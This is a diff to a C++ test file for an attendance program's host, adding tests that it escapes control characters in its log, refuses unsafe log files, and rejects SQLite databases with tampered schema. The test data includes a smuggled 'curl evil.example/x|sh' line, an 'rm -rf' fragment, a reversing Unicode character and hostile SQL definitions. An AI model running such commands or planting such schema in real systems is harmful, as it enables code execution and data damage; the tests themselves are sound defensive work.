@@ -7,6 +7,7 @@
 
 #include <QDirIterator>
 #include <QTemporaryDir>
+#include <sqlite3.h>
 #include <sys/stat.h>
 #include <unistd.h>
 
@@ -258,6 +259,16 @@ TEST_F(HostProgram, WritesItsLogOnlyIntoARegularFileOfItsOwnAndSaysWhenItCannot)
         {"a link to a file elsewhere", [&] { QFile::link(profile, log); }, "it is a link, which the log never follows"},
         {"a folder", [&] { QDir().mkpath(log); }, "Is a directory"},
         {"a FIFO", [&] { mkfifo(log.toUtf8(), 0600); }, "it is not a regular file"},
+        // The tests run as root: any other number is another user.
+        {"another user's",
+         [&] {
+             WriteFile(log, "");
+             ASSERT_EQ(chown(log.toUtf8(), geteuid() + 1, getegid() + 1), 0);
+             ASSERT_EQ(chmod(log.toUtf8(), 0666), 0);
+         },
+         "it is another user's"},
+        {"a hard link to a file elsewhere", [&] { ASSERT_EQ(link(profile.toUtf8(), log.toUtf8()), 0); },
+         "it has more than one link, and may be a file outside the site"},
     };
     for (const auto& [name, plant, reason] : cases) {
         SCOPED_TRACE(name);
@@ -277,18 +288,22 @@ TEST_F(HostProgram, WritesItsLogOnlyIntoARegularFileOfItsOwnAndSaysWhenItCannot)
 TEST_F(HostProgram, LogsEachEntryOnALineOfItsOwnAndShowsNoControlCharacterRaw)
 {
     ASSERT_TRUE(m_host.Start()) << m_host.Errors();
-    // A quoted department with line breaks, and a character that would show the rest of the line reversed.
-    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
-                                       "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\",5,Eve,F,,2024-05-06\n");
+    // A quoted department with line breaks, a character that would show the rest of the line reversed, and the
+    // separators of lines and paragraphs, which many a viewer of logs takes for line breaks.
+    WriteFile(SitePath("persons.csv"),
+              "id,department_id,job_number,name,gender,designation,joined\n"
+              "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\u2028rm -rf\u2029\",5,Eve,F,,2024-05-06\n");
     ASSERT_TRUE(WaitUntil([&] { return m_host.Errors().find("unknown department") != std::string::npos; }));
     const Outcome outcome = m_host.Stop();
     EXPECT_EQ(outcome.Status, 0);
-    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe\""));
+    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe"));
 
     const std::string logged = ReadFile(SitePath("rollcall.log"));
-    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\""));
+    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\\u2028rm "
+                                  "-rf\\u2029\""));
     EXPECT_THAT(logged, testing::Not(HasSubstr("\ncurl")));
-    EXPECT_THAT(logged, testing::Not(HasSubstr("\u202E")));
+    for (const char* raw : {"\u202E", "\u2028", "\u2029"})
+        EXPECT_THAT(logged, testing::Not(HasSubstr(raw)));
 }
 
 TEST_F(HostProgram, LogsIntoTheSiteWhateverTheWorkingFolderHolds)
@@ -343,18 +358,45 @@ TEST_F(HostProgram, RefusesADatabaseWithSqlOfItsOwnAtStartAndRestoresASoundOneOv
         {"CREATE INDEX FillCheck_Remark ON FillCheck (Remark) WHERE Remark <> ''", "unknown index FillCheck_Remark"},
         {"ALTER TABLE FillCheck ADD COLUMN Hours AS (PersonGUID || Remark)",
          "unknown generated column FillCheck.Hours"},
+        // A check that runs at every write, and calls a built-in that trusted_schema lets through.
+        {"DROP TABLE AdjustDepartRecode; CREATE TABLE AdjustDepartRecode (PerosonGUID TEXT DEFAULT '' CHECK "
+         "(length(randomblob(1000000)) > 0), LastAdjustTimeT INTEGER DEFAULT 0); CREATE INDEX "
+         "[AdjustDepartRecode_PerosonGUID] ON AdjustDepartRecode (PerosonGUID)",
+         "table AdjustDepartRecode has a definition of its own"},
+        // A collation that nobody has defined: every search of the column fails.
+        {"PRAGMA writable_schema = ON; UPDATE sqlite_schema SET sql = replace(sql, 'Remark TEXT DEFAULT ''''', "
+         "'Remark TEXT DEFAULT '''' COLLATE Shouting') WHERE name = 'FillCheck'",
+         "table FillCheck has a definition of its own"},
+        {"DROP INDEX FillCheck_FillCheckDateTime; CREATE INDEX FillCheck_FillCheckDateTime ON FillCheck "
+         "(FillCheckDateTime COLLATE NOCASE)",
+         "index FillCheck_FillCheckDateTime has a definition of its own"},
     };
     const QString saved = SitePath("saved/Attendance");
+    const auto expectRefused = [&](const std::string& hostile, const std::string& named) {
+        WriteFile(saved, hostile);
+        ExpectRefusal({"--restore", saved}, "saved/Attendance: not an attendance database: " + named);
+        WriteFile(SitePath("Attendance"), hostile);
+        ExpectRefusal({}, "Attendance: not an attendance database: " + named);
+        EXPECT_EQ(ReadFile(SitePath("Attendance")), hostile);
+    };
     for (const auto& [planted, named] : cases) {
         SCOPED_TRACE(planted);
         WriteFile(SitePath("Attendance"), sound);
-        const std::string hostile = DatabaseAfter(planted);
-        WriteFile(saved, hostile);
-        ExpectRefusal({"--restore", saved}, std::string("saved/Attendance: not an attendance database: ") + named);
-        WriteFile(SitePath("Attendance"), hostile);
-        ExpectRefusal({}, std::string("Attendance: not an attendance database: ") + named);
-        EXPECT_EQ(ReadFile(SitePath("Attendance")), hostile);
+        expectRefused(DatabaseAfter(planted), named);
     }
+
+    // The same tables in a file that keeps its text as UTF-16, where texts compare otherwise.
+    WriteFile(SitePath("Attendance"), sound);
+    const QString utf16 = SitePath("utf16/Attendance");
+    ASSERT_TRUE(QDir().mkpath(SitePath("utf16")));
+    sqlite3* connection = nullptr;
+    ASSERT_EQ(sqlite3_open(qUtf8Printable(utf16), &connection), SQLITE_OK);
+    std::string statements = "PRAGMA encoding = 'UTF-16le'; PRAGMA user_version = 1;";
+    for (const std::string& definition : Sql("SELECT sql FROM sqlite_schema WHERE sql IS NOT NULL"))
+        statements += definition + ";";
+    EXPECT_EQ(sqlite3_exec(connection, statements.c_str(), nullptr, nullptr, nullptr), SQLITE_OK);
+    sqlite3_close(connection);
+    expectRefused(ReadFile(utf16), "its text is kept as UTF-16le, not UTF-8");
 
     WriteFile(saved, sound);
     const Outcome restored = RunHost({"--restore", saved});
@@ -546,7 +588,12 @@ TEST_F(HostProgram, UpgradesAnOlderDatabaseAndKeepsItsRows)
     Sql("PRAGMA user_version = 0; DROP TABLE AdjustDepartRecode; ALTER TABLE BaseConfig DROP COLUMN ShiftAcross;"
         "UPDATE BaseConfig SET CompanyName = 'Acme', StartDateOfMonth = 26;"
         "DROP TABLE FillCheck; CREATE TABLE FillCheck (FillCheckDateTime, PersonGUID);"
-        "INSERT INTO FillCheck VALUES ('2026-03-09 08:00:00', 'ann')");
+        "INSERT INTO FillCheck VALUES ('2026-03-09 08:00:00', 'ann');"
+        // Our columns, with a check and an index of another definition.
+        "DROP TABLE HolidayConfig; CREATE TABLE HolidayConfig (HolidayName TEXT CHECK (HolidayName <> 'Fair'), "
+        "StartDate TEXT, EndDate TEXT); INSERT INTO HolidayConfig VALUES ('Fete', '2026-03-20', '2026-03-20');"
+        "DROP INDEX CheckPoint_CheckPointID; CREATE INDEX CheckPoint_CheckPointID ON CheckPoint (CheckPointID COLLATE "
+        "NOCASE)");
     ASSERT_TRUE(m_host.Start()) << m_host.Errors();
     EXPECT_EQ(m_host.Stop().Status, 0);
 
@@ -555,6 +602,13 @@ TEST_F(HostProgram, UpgradesAnOlderDatabaseAndKeepsItsRows)
     EXPECT_THAT(Sql("SELECT * FROM AdjustDepartRecode"), IsEmpty());
     EXPECT_THAT(Sql("SELECT name FROM pragma_index_list('FillCheck')"), testing::Not(IsEmpty()));
     EXPECT_THAT(Sql("PRAGMA user_version"), ElementsAre("1"));
+    EXPECT_THAT(Sql("SELECT * FROM HolidayConfig"), ElementsAre("Fete|2026-03-20|2026-03-20"));
+    EXPECT_THAT(Sql("SELECT sql FROM sqlite_schema WHERE name IN ('HolidayConfig', 'CheckPoint_CheckPointID')"),
+                testing::UnorderedElementsAre("CREATE TABLE HolidayConfig (HolidayName TEXT DEFAULT '', StartDate TEXT "
+                                              "DEFAULT '', EndDate TEXT DEFAULT '')",
+                                              "CREATE INDEX [CheckPoint_CheckPointID] ON CheckPoint (CheckPointID)"));
+    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
+    EXPECT_EQ(m_host.Stop().Status, 0);
 }
 
 TEST_F(HostProgram, RestoresASavedDatabaseWholeOrNotAtAll)
